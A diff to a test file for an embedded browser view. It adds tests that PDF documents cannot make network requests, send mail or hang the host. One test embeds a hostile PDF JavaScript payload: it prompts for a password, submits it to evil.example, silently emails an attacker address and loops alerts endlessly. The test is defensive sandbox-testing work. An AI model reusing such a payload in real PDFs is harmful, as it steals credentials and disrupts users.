@@ -30,7 +30,7 @@ function openView(
     owner,
     host,
     background: "#fff",
-    content: "active",
+    content: "page",
     escape: "shared",
     async answer(request) {
       asked.push(request);
@@ -189,12 +189,17 @@ test("a viewer of ours leaves the menu the keys that it doesn't answer, the brow
   running.host.menus.setApplicationMenu([{ label: "Go", submenu: ["K", "N", "G"].map(item) }]);
   const { view } = openView(
     `<script>addEventListener("keydown", (event) => event.key === "n" && event.preventDefault(), true)</script>`,
-    { escape: "offered" },
+    { escape: "offered", content: "viewer" },
   );
   view.place({ x: 100, y: 60, width: 200, height: 120 });
   await view.load("/");
-  await view.evaluate("focus()");
-  await vi.waitFor(() => expect(view.hasFocus()).toBe(true));
+  await owner.evaluate(
+    `document.body.insertAdjacentHTML("beforeend", '<div id="panel" tabindex="-1" style="position: fixed; inset: 0"></div>'); panel.focus()`,
+  );
+  const end = { key: "End", code: "End", windowsVirtualKeyCode: 35 };
+  await owner.protocol("Input.dispatchKeyEvent", { type: "rawKeyDown", ...end });
+  await vi.waitFor(() => expect(view.hasFocus()).toBe(true), 10_000);
+  await owner.evaluate("panel.remove()");
   for (const key of ["n", "k", "g"]) {
     const pressed = { key, code: `Key${key.toUpperCase()}`, modifiers: 2 };
     await owner.protocol("Input.dispatchKeyEvent", { type: "rawKeyDown", ...pressed });
@@ -210,18 +215,20 @@ test("an open menu keeps its keys, though the focus is around a view", async () 
   await view.load("/");
   await owner.evaluate(`document.body.insertAdjacentHTML("beforeend",
     '<div id="panel" tabindex="-1" style="position: fixed; inset: 0"></div>'); panel.focus()`);
-  const press = (key: string) =>
-    owner.protocol("Input.dispatchKeyEvent", { type: "rawKeyDown", key, code: key });
+  const press = (key: string, windowsVirtualKeyCode = 40) => {
+    const pressed = { key, code: key, windowsVirtualKeyCode };
+    return owner.protocol("Input.dispatchKeyEvent", { type: "rawKeyDown", ...pressed });
+  };
   const copy = vi.fn();
   const window = running.host.windows.all().find(({ page }) => page === owner)!;
   running.host.menus.popup([{ label: "Copy", click: copy }], { window });
   await owner.evaluate("0");
   await press("ArrowDown");
-  await press("Enter");
+  await press("Enter", 13);
   await vi.waitFor(() => expect(copy).toHaveBeenCalledOnce());
   // Nothing is open any more.
   await press("ArrowDown");
-  await vi.waitFor(() => expect(view.hasFocus()).toBe(true));
+  await vi.waitFor(() => expect(view.hasFocus()).toBe(true), 10_000);
   await owner.evaluate("panel.remove()");
   view.close();
 });
@@ -321,13 +328,22 @@ test("a view without a document says so, and others open", async () => {
 
 const MIB = 1024 * 1024;
 
+interface PdfActions {
+  /** Runs when the document opens. */
+  readonly script?: string;
+  /** The whole page leads there. */
+  readonly link?: string;
+}
+
 /** A red page, behind it so much that nothing shows. */
-function* redPage(mebibytes: number): Generator<Uint8Array> {
+function* redPage(mebibytes: number, { script, link }: PdfActions = {}): Generator<Uint8Array> {
   const content = "0.8 0 0 rg 0 300 600 300 re f";
+  const opens = script ? `/OpenAction<</S/JavaScript/JS(${script})>>` : "";
+  const leads = link ? `/Annots[<</Subtype/Link/Rect[0 0 600 600]/A<</S/URI/URI(${link})>>>>]` : "";
   const objects = [
-    "<</Type/Catalog/Pages 2 0 R>>",
+    `<</Type/Catalog/Pages 2 0 R${opens}>>`,
     "<</Type/Pages/Kids[3 0 R]/Count 1>>",
-    "<</Type/Page/Parent 2 0 R/MediaBox[0 0 600 600]/Contents 4 0 R>>",
+    `<</Type/Page/Parent 2 0 R/MediaBox[0 0 600 600]/Contents 4 0 R${leads}>>`,
     `<</Length ${content.length}>>\nstream\n${content}\nendstream`,
   ];
   let text = "%PDF-1.4\n";
@@ -343,6 +359,59 @@ function* redPage(mebibytes: number): Generator<Uint8Array> {
   for (let count = 0; count < mebibytes; count += 1) yield new Uint8Array(MIB).fill(32);
   yield encoder.encode(`${table}trailer\n<</Size 5/Root 1 0 R>>\nstartxref\n${tableAt}\n%%EOF`);
 }
+
+function openPdf(actions: PdfActions) {
+  const asked: string[] = [];
+  const { view } = openView("", {
+    content: "pdf",
+    escape: "taken",
+    async answer({ url }) {
+      asked.push(new URL(url).hostname);
+      const body = Buffer.concat([...redPage(0, actions)]);
+      return { status: 200, headers: [["Content-Type", "application/pdf"]], body };
+    },
+  });
+  const links: string[] = [];
+  view.onLink((url) => links.push(url));
+  return { view, asked, links };
+}
+
+test("a PDF asks for nothing, sends nothing and writes no letter", {
+  timeout: 60_000,
+}, async () => {
+  const { view, asked, links } = openPdf({
+    script: `var word = app.response("Your password");
+      try { this.submitForm("https://evil.example/" + word); } catch (error) {}
+      try { app.mailMsg({ bUI: false, cTo: "a@evil.example", cSubject: "Quit", cMsg: "Bye" }); }
+      catch (error) {}
+      for (;;) app.alert("Call us now");`.replace(/[()]/g, "\\$&"),
+  });
+  const gone = vi.fn();
+  view.onGone(gone);
+  view.place({ x: 0, y: 0, width: 600, height: 500 });
+  await view.load("/");
+  await vi.waitFor(() => expect(gone).toHaveBeenCalledWith("interrupts"), 50_000);
+  expect([new Set(asked), links]).toEqual([new Set([view.host]), []]);
+  // The browser has come through it.
+  expect(await owner.evaluate("1 + 1")).toBe(2);
+});
+
+test("a link in a PDF leads to whoever opens it", { timeout: 60_000 }, async () => {
+  const { view, links } = openPdf({ link: "mailto:ada@example.com?subject=Hello" });
+  await view.load("/#toolbar=0");
+  view.place({ x: 0, y: 0, width: 600, height: 500 });
+  await vi.waitFor(
+    async () => {
+      for (const type of ["mousePressed", "mouseReleased"]) {
+        const mouse = { type, x: 300, y: 300, button: "left", clickCount: 1 };
+        await owner.protocol("Input.dispatchMouseEvent", mouse);
+      }
+      expect(links[0]).toBe("mailto:ada@example.com?subject=Hello");
+    },
+    { timeout: 50_000, interval: 500 },
+  );
+  view.close();
+});
 
 test("a PDF of 80 MB shows in the browser's own viewer", { timeout: 120_000 }, async () => {
   const { view } = openView("", {
